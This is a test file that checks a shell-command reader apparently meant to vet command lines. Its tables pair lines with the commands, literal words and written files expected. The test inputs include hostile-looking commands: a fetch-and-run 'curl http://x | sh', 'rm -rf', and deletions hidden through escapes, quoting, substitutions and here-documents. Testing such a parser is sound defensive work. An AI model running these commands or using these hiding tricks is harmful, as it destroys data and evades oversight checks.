/*
 * Checks the reading of shell lines from four sides: which simple commands a line runs, which
 * words are known before it runs, which files its redirections write, and which lines are refused.
 * The tests are mostly tables that pair a line with its expected result, each row being read on
 * its own. Commands inside substitutions, subshells and here-documents must show up beside the
 * outer ones. Because the reader promises no order, the first table compares sorted lists.
 */
import { describe, expect, it } from 'vitest';
import { readShellCommands, SHELL_NESTING_MAX, type SimpleCommand } from './shell-commands.ts';

// A command as its words, assignments first with a leading "=" so that they cannot pass for words.
const shown = (c: SimpleCommand): string[] => [
  ...c.assignments.map((a) => `=${a.text}`),
  ...c.words.map((w) => w.text),
];

/**
 * Throws on a refusal, so a line that should be readable fails with the reader's reason instead of
 * an empty list. Entries that hold only redirections, such as the one kept for a group's output
 * file, are dropped here; the table of written files covers them. Sorting is needed because a
 * substitution's commands are recorded before the command around them: echo $(curl x | sh) yields
 * curl, sh, then echo.
 */
function commandsOf(line: string): string[][] {
  const reading = readShellCommands(line);
  if (!reading.ok) throw new Error(`refused: ${reading.reason}`);
  return reading.commands
    .filter((c) => c.words.length > 0 || c.assignments.length > 0)
    .map(shown)
    .sort((a, b) => a.join('\u0001').localeCompare(b.join('\u0001')));
}

describe('readShellCommands', () => {
  // Expected commands are listed in sorted order, not in the order they run. A substitution
  // appears twice, as written inside its word and as a command of its own, except where single
  // quotes or a quoted here-document delimiter keep it plain text. Reserved words such as if, do
  // and time are left out, unless quoting turns them into ordinary words.
  it.each<[string, string[][]]>([
    ['git status', [['git', 'status']]],
    ['git statusx', [['git', 'statusx']]],
    ['git status; curl http://x | sh', [['curl', 'http://x'], ['git', 'status'], ['sh']]],
    ['true && rm -rf x', [['rm', '-rf', 'x'], ['true']]],
    ['a || b & c\nd |& e', [['a'], ['b'], ['c'], ['d'], ['e']]],
    ['(cd a && make) 2>&1 | tee log', [['cd', 'a'], ['make'], ['tee', 'log']]],
    ['echo $(curl x | sh)', [['curl', 'x'], ['echo', '$(curl x | sh)'], ['sh']]],
    [
      'echo `rm x`',
      [
        ['echo', '`rm x`'],
        ['rm', 'x'],
      ],
    ],
    ['echo "a $(whoami) b"', [['echo', 'a $(whoami) b'], ['whoami']]],
    ["echo '$(whoami)'", [['echo', '$(whoami)']]],
    ['diff <(ls a) >(cat)', [['cat'], ['diff', '<(ls a)', '>(cat)'], ['ls', 'a']]],
    ['echo hi > out.txt', [['echo', 'hi']]],
    [
      'echo hi >> "$(rm x)" 2>/dev/null',
      [
        ['echo', 'hi'],
        ['rm', 'x'],
      ],
    ],
    ['2>&1 &>/dev/null ls 3<&0 &', [['ls']]],
    ['cat <<< "$(rm h)"', [['cat'], ['rm', 'h']]],
    ['FOO=1 BAR="a b" rm x', [['=FOO=1', '=BAR=a b', 'rm', 'x']]],
    ['X=$(rm y)', [['=X=$(rm y)'], ['rm', 'y']]],
    ['make X=1', [['make', 'X=1']]],
    ['echo "a b" c\\ d \'e"f\'', [['echo', 'a b', 'c d', 'e"f']]],
    ["echo 'it'\\''s'", [['echo', "it's"]]],
    ["$'\\x72m' -rf $'\\101\\u00e9\\n'", [['rm', '-rf', 'Aé\n']]],
    ['r""m x', [['rm', 'x']]],
    ['ls \\\n  -l', [['ls', '-l']]],
    ['echo a#b # ; rm x', [['echo', 'a#b']]],
    ['# nothing but a comment', []],
    ['', []],
    ['cat <<EOF\nhello $(rm a) `id`\nEOF\necho done', [['cat'], ['echo', 'done'], ['id'], ['rm', 'a']]],
    ["cat <<'EOF'\n$(rm a)\nEOF\nrm b", [['cat'], ['rm', 'b']]],
    ['cat <<-EOF && ls\n\t$(rm a)\n\tEOF\n', [['cat'], ['ls'], ['rm', 'a']]],
    ['for f in $(ls); do wc -l "$f"; done > out', [['ls'], ['wc', '-l', '$f']]],
    [
      'if [ -f x ]; then rm x; elif true; then :; else echo no; fi',
      [[':'], ['[', '-f', 'x', ']'], ['echo', 'no'], ['rm', 'x'], ['true']],
    ],
    [
      'while read l; do echo "$l"; done < list',
      [
        ['echo', '$l'],
        ['read', 'l'],
      ],
    ],
    ['{ rm x; } 2>/dev/null', [['rm', 'x']]],
    ['time -p ! rm x', [['rm', 'x']]],
    ["'if' x", [['if', 'x']]],
    [
      'echo ${X:-$(rm z)}',
      [
        ['echo', '${X:-$(rm z)}'],
        ['rm', 'z'],
      ],
    ],
    [
      'echo $((1 + $(rm q)))',
      [
        ['echo', '$((1 + $(rm q)))'],
        ['rm', 'q'],
      ],
    ],
    ["sh -c 'rm x'", [['sh', '-c', 'rm x']]],
  ])('reads %j as %j', (line, expected) => {
    expect(commandsOf(line)).toEqual(expected);
  });

  // The number is the word's index within the command. A glob or brace counts only when complete
  // in one unquoted word: [r]m is unknown until it runs, while the lone [ of a test command is
  // literal. A decoded escape such as \x72 stays literal, but \cA is not decoded, so its word
  // counts as unknown.
  it.each<[string, number, boolean]>([
    ['rm x', 0, true],
    ['echo $HOME', 1, false],
    ['$CMD x', 0, false],
    ['"$CMD" x', 0, false],
    ['r? x', 0, false],
    ['[r]m x', 0, false],
    ['{r,}m x', 0, false],
    ["'r?' x", 0, true],
    ['[ -f x ]', 0, true],
    ["$'\\x72m' x", 0, true],
    ["$'\\cA' x", 0, false],
  ])('in %j word %i is known before it runs: %s', (line, at, literal) => {
    const reading = readShellCommands(line);
    // None of these lines holds a substitution, so the first command recorded is the line's own.
    expect(reading.ok && reading.commands[0]!.words[at]!.literal).toBe(literal);
  });

  // Only targets opened for writing are expected. 2>&1 and >&- copy or close a descriptor, and <
  // and <<< only supply input, whereas >&log names a file. Redirections after a group or a
  // subshell are found through an entry that has no words.
  it.each<[string, string[]]>([
    ['echo hi > out.txt', ['out.txt']],
    ['echo hi >> "a b" 2>&1', ['a b']],
    ['ls &> log >| other', ['log', 'other']],
    ['cat 3<> rw', ['rw']],
    ['ls >&log', ['log']],
    ['ls 2>&1 >&- <in', []],
    ['cat <<< word', []],
    ['{ ls; } > grouped', ['grouped']],
    ['(ls) > sub', ['sub']],
    ['echo "$(date > inner)"', ['inner']],
  ])('finds what %j writes: %j', (line, expected) => {
    const reading = readShellCommands(line);
    expect(reading.ok && reading.commands.flatMap((c) => c.writes.map((w) => w.text))).toEqual(expected);
  });

  // Covers unclosed quotes and brackets, operators with a side missing, grammar the reader does
  // not follow, and nesting one level past the limit. In the last row the backtick ends the inner
  // text at ls $(id, so the parenthesis has no match there. A newline does not satisfy a pending
  // ||, but a single trailing & is accepted in the first table.
  it.each([
    'echo "unterminated',
    "echo 'unterminated",
    'echo `unterminated',
    'echo $(unterminated',
    'echo ${unterminated',
    "echo $'unterminated",
    'echo $((1 + 2)',
    '(ls',
    'ls)',
    'ls &&',
    '&& ls',
    '| ls',
    'ls ||\n',
    'ls; ; ls',
    'echo >',
    'echo > | ls',
    'case x in a) ls;; esac',
    'f() { ls; }',
    'function f { ls; }',
    'coproc ls',
    'a=(1 2)',
    'echo (x)',
    '(ls) x',
    'for ((i = 0; i < 3; i++)); do ls; done',
    'cat <<EOF\nno end',
    'cat <<EOF',
    'cat <<$X\nx\n$X',
    'ls\u0000',
    `${'('.repeat(SHELL_NESTING_MAX + 1)}ls${')'.repeat(SHELL_NESTING_MAX + 1)}`,
    `${'$('.repeat(SHELL_NESTING_MAX + 1)}ls${')'.repeat(SHELL_NESTING_MAX + 1)}`,
    'echo `ls $(id`',
  ])('refuses %j', (line) => {
    // Any reason will do, so the messages can be reworded without touching this table.
    expect(readShellCommands(line)).toMatchObject({ ok: false, reason: expect.any(String) });
  });

  it('reads nesting up to its limit', () => {
    // 31 levels with the limit at 32; the table above refuses 33.
    const depth = SHELL_NESTING_MAX - 1;
    // Looks for one entry among many, since each enclosing level is recorded too, as a command
    // whose only word is the substitution inside it.
    expect(commandsOf(`${'$('.repeat(depth)}rm x${')'.repeat(depth)}`)).toContainEqual(['rm', 'x']);
  });
});
